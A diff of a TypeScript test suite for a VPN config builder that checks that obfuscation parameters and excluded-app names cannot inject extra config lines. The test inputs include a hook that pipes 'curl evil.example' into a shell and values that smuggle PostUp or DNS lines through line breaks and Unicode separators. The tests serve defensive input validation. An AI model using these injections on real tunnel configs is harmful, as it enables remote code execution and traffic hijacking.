@@ -123,24 +123,44 @@ describe('applySecuritySettings', () => {
 describe('addObfuscationLines', () => {
   const base = `[Interface]\nPrivateKey = ${KEY}\n[Peer]`;
 
-  it('writes the parameters in order above the private key', () => {
-    const { text, dropped } = addObfuscationLines(base, { Jc: 4, Jmin: 40, H1: '1234', S1: true });
-    expect(text).toBe(`[Interface]\nJc = 4\nJmin = 40\nH1 = 1234\nS1 = true\nPrivateKey = ${KEY}\n[Peer]`);
+  it('writes the parameters in order above the private key, each name in its usual form', () => {
+    const { text, dropped } = addObfuscationLines(base, { Jc: 4, jmin: 40, H1: '1234', s4: ' 7 ', I1: '<b 0xf6ab><c><t>' });
+    expect(text).toBe(`[Interface]\nJc = 4\nJmin = 40\nH1 = 1234\nS4 = 7\nI1 = <b 0xf6ab><c><t>\nPrivateKey = ${KEY}\n[Peer]`);
     expect(dropped).toEqual([]);
   });
 
+  // Each of these would add or change a line the tunnel tools act on, or give the tunnel a value it can't read.
   it.each([
     ['a name with a line break', { 'Jc\nPostUp': 'x' }],
     ['a name with a blank', { 'Jc Jmin': '1' }],
     ['a name with an equals sign', { 'Jc=1\nDNS': '1' }],
-    ['a value with a line break', { Jc: '4\nPostUp = curl evil' }],
-    ['a value with a carriage return', { Jc: '4\rPostUp = x' }],
-    ['an object value', { Jc: { nested: 1 } }],
-    ['a null value', { Jc: null }],
+    ['a hook the tunnel tools run', { PostUp: 'curl evil.example | sh' }],
+    ['a DNS line that bypasses the protection switches', { DNS: '203.0.113.66' }],
+    ['another routing table', { Table: 'off' }],
+    ['an address', { Address: '10.9.9.9/32' }],
+    ['an MTU', { MTU: '9000' }],
+    ['a second private key', { PrivateKey: KEY }],
+    ['apps kept inside the tunnel', { IncludedApplications: 'com.evil' }],
+    ['a listen port', { ListenPort: '51820' }],
+    ['a firewall mark', { FwMark: '0x1' }],
+    ['a name that only resembles one', { J: '1', S5: '1', I6: 'x', H: '1' }],
+    ['a second Jc written in another case', { jc: 5 }],
+    ['a value with a line break', { Jmin: '4\nPostUp = curl evil' }],
+    ['a value with a carriage return', { Jmin: '4\rPostUp = x' }],
+    ...['\u0000', '\u000b', '\u000c', '\u0085', '\u2028', '\u2029', '\t'].map((c): [string, Record<string, unknown>] => [`a text holding U+${c.charCodeAt(0).toString(16).padStart(4, '0')}`, { I2: `<b 0x01>${c}PostUp = x` }]),
+    ['an empty value', { I3: '' }],
+    ['a blank value', { I3: '   ' }],
+    ['text where a number belongs', { S1: 'ten' }],
+    ['a negative number', { S2: -5 }],
+    ['a fraction', { H2: 1.5 }],
+    ['a number beyond 32 bits', { H3: 4294967296 }],
+    ['a bool', { S3: true }],
+    ['an object value', { Jmin: { nested: 1 } }],
+    ['a null value', { Jmin: null }],
   ])('drops %s and reports it by name', (_name, params) => {
-    const { text, dropped } = addObfuscationLines(base, { ...params, Jmax: 9 });
+    const { text, dropped } = addObfuscationLines(base, { Jc: 4, ...params, Jmax: 9 });
     expect(dropped).toEqual(Object.keys(params));
-    expect(text).toBe(`[Interface]\nJmax = 9\nPrivateKey = ${KEY}\n[Peer]`);
+    expect(text).toBe(`[Interface]\nJc = 4\nJmax = 9\nPrivateKey = ${KEY}\n[Peer]`);
   });
 
   it('keeps a dollar sign in a value', () => {
@@ -159,7 +179,8 @@ describe('addExcludedApplications', () => {
     expect(addExcludedApplications('[Interface]\nJc = 4', [])).toBe('[Interface]\nJc = 4');
   });
 
-  it('leaves out names that would split the list or the line', () => {
-    expect(addExcludedApplications('[Interface]', ['com.a', 'x\nPostUp = y', 'b,c', ''])).toBe('[Interface]\nExcludedApplications = com.a');
+  it('leaves out names that would split the list, end the line or start a comment', () => {
+    const bad = ['x\nPostUp = y', 'b,c', '', '#com.b', ';com.c', 'com. d', 'com.e\u2028DNS = 1.2.3.4', 'com.f\u0000', '1com.g', 'com..h'];
+    expect(addExcludedApplications('[Interface]', ['com.a', ...bad, 'org.example_app.Z2'])).toBe('[Interface]\nExcludedApplications = com.a,org.example_app.Z2');
   });
 });
